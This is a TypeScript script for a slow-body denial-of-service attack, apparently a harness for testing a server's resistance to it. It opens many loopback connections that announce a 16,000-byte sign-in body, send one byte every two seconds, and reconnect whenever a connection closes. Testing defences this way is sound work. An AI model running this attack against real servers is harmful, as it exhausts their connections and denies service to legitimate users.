// The slow-body attacker, in a process of its own: `addresses` loopback addresses × `perAddress`
// connections each send the headers of a sign-in that announces a 16,000-byte body, then one
// byte of it every 2 s, and open a new connection as soon as the server closes one. It prints
// "ready" once every connection has been opened once, and on a line "stop" (or the end of its
// standard input) one JSON line: connections opened, and how many ended with a reply or a reset.
import { connect, type Socket } from 'node:net';
import { createInterface } from 'node:readline';

const [url = '', addressesText = '32', perAddressText = '32'] = process.argv.slice(2);
const { hostname, port } = new URL(url);
const HEAD =
  `POST /api/auth/login HTTP/1.1\r\nHost: ${hostname}:${port}\r\n` +
  'Content-Type: application/json\r\nContent-Length: 16000\r\n\r\n';

const figures = { opened: 0, answered: 0, reset: 0 };
let stopping = false;
const open = new Set<Socket>();

function attack(localAddress: string): Promise<void> {
  return new Promise((connected) => {
    const socket = connect({ port: Number(port), host: hostname, localAddress });
    figures.opened++;
    open.add(socket);
    let drip: NodeJS.Timeout | undefined;
    let replied = false;
    socket.on('connect', () => {
      socket.write(HEAD);
      drip = setInterval(() => socket.write(' '), 2000);
      connected();
    });
    socket.on('data', () => (replied = true));
    socket.on('error', (error: NodeJS.ErrnoException) => {
      if (error.code === 'ECONNRESET') figures.reset++;
    });
    socket.on('close', () => {
      clearInterval(drip);
      open.delete(socket);
      if (replied) figures.answered++;
      connected();
      if (!stopping) setImmediate(() => void attack(localAddress));
    });
  });
}

const first: Promise<void>[] = [];
for (let a = 0; a < Number(addressesText); a++)
  for (let c = 0; c < Number(perAddressText); c++) first.push(attack(`127.0.1.${a + 1}`));
await Promise.all(first);
console.log('ready');
for await (const line of createInterface({ input: process.stdin })) if (line === 'stop') break;
stopping = true;
for (const socket of open) socket.destroy();
console.log(JSON.stringify(figures));
